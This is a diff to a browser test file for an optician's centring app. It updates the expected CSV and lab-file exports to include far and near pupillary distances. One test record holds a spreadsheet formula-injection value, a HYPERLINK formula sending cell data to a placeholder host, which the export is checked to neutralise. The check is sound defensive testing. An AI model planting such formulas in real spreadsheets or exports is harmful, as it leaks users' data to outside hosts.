@@ -1,9 +1,9 @@
 // Records that are never lost: a damaged stored text, two windows of the app
 // writing at once, backup and restore, and the spreadsheet and lab files.
-import type { Download, Page } from 'playwright-core';
+import type { Page } from 'playwright-core';
 import { describe, expect, it } from 'vitest';
 import { fingers, useBrowserApp, readStorage, type App, type Browser } from './harness';
-import { answerDialog, DB_KEY, nextTimes, openApp, openList, seen, startMeasurement, tap, waitIdle, type Session } from './app';
+import { answerDialog, DB_KEY, handedOver, nextTimes, openApp, openList, seen, startMeasurement, tap, waitIdle, type Session } from './app';
 
 let browser: Browser;
 let app: App;
@@ -16,20 +16,6 @@ const record = (name: string, values: Record<number, string> = {}): string => {
   return f.join('!');
 };
 const TEXT = `Mario!Rossi!Ottica Rossi!Milano|${record('Anna')}|${record('Zoë "Bruno" <b>', { 11: '1' })}|${record("Carla D'Amico")}`;
-
-const downloadText = async (d: Download): Promise<string> => {
-  const chunks: Buffer[] = [];
-  for await (const c of await d.createReadStream()) chunks.push(c as Buffer);
-  return Buffer.concat(chunks).toString('utf8');
-};
-
-/** Runs `act` and returns the file it hands over. */
-async function handedOver(page: Page, act: () => Promise<unknown>): Promise<{ name: string; text: string }> {
-  const download = page.waitForEvent('download');
-  await act();
-  const d = await download;
-  return { name: d.suggestedFilename(), text: await downloadText(d) };
-}
 
 const today = (page: Page): Promise<string> =>
   page.evaluate(() => {
@@ -276,13 +262,16 @@ describe('files for a spreadsheet and for the lab', () => {
     const csv = await handedOver(s.page, () => tap(s, '#exportCsv'));
     expect(csv.name).toBe(`centring-records-${await today(s.page)}.csv`);
     const values = '52.3,52.1,38.5,38,18.4,31.5,32.2,22.1,21.8,12.0 mm,-5,5.5,55.2,54.8';
+    // IPD 31.5 and 32.2 mm at the assumed 1.5 m with a 12 mm BVD.
+    const farNear = '32.1,32.9,30.2,30.9';
     expect(csv.text).toBe(
       '\uFEFFN,Nome,H-Box destro,H-Box sinistro,V-Box destro,V-Box sinistro,Ponte,Semidistanza destra,Semidistanza sinistra,' +
-        'Altezza destra,Altezza sinistra,DAL,Inclinazione,Angolo Avvolgimento,Diametro destro,Diametro sinistro,Inviato\r\n' +
-        `1,"Rossi, Anna",${values},0\r\n` +
-        `2,"Bruno ""Bibi""",${values},1\r\n` +
-        `3,Two Lines,${values},0\r\n` +
-        `4,"'=HYPERLINK(""http://x/?""&A1,""click"")",${values},0\r\n`,
+        'Altezza destra,Altezza sinistra,DAL,Inclinazione,Angolo Avvolgimento,Diametro destro,Diametro sinistro,Inviato,' +
+        'Semidistanza lontano destra,Semidistanza lontano sinistra,Semidistanza vicino destra,Semidistanza vicino sinistra\r\n' +
+        `1,"Rossi, Anna",${values},0,${farNear}\r\n` +
+        `2,"Bruno ""Bibi""",${values},1,${farNear}\r\n` +
+        `3,Two Lines,${values},0,${farNear}\r\n` +
+        `4,"'=HYPERLINK(""http://x/?""&A1,""click"")",${values},0,${farNear}\r\n`,
     );
     await s.context.close();
   });
@@ -295,7 +284,7 @@ describe('files for a spreadsheet and for the lab', () => {
     const lab = await handedOver(s.page, () => tap(s, '#labExport'));
     expect(lab).toEqual({
       name: 'centring-1-Anna Rossi.vca',
-      text: 'JOB=1\r\nHBOX=52.3;52.1\r\nIPD=31.5;32.2\r\nSEGHT=22.1;21.8\r\nZTILT=5.5;5.5\r\nCRIB=55.2;\r\n',
+      text: 'JOB=1\r\nHBOX=52.3;52.1\r\nIPD=32.1;32.9\r\nNPD=30.2;30.9\r\nSEGHT=22.1;21.8\r\nZTILT=5.5;5.5\r\nCRIB=55.2;\r\n',
     });
     await s.context.close();
   });
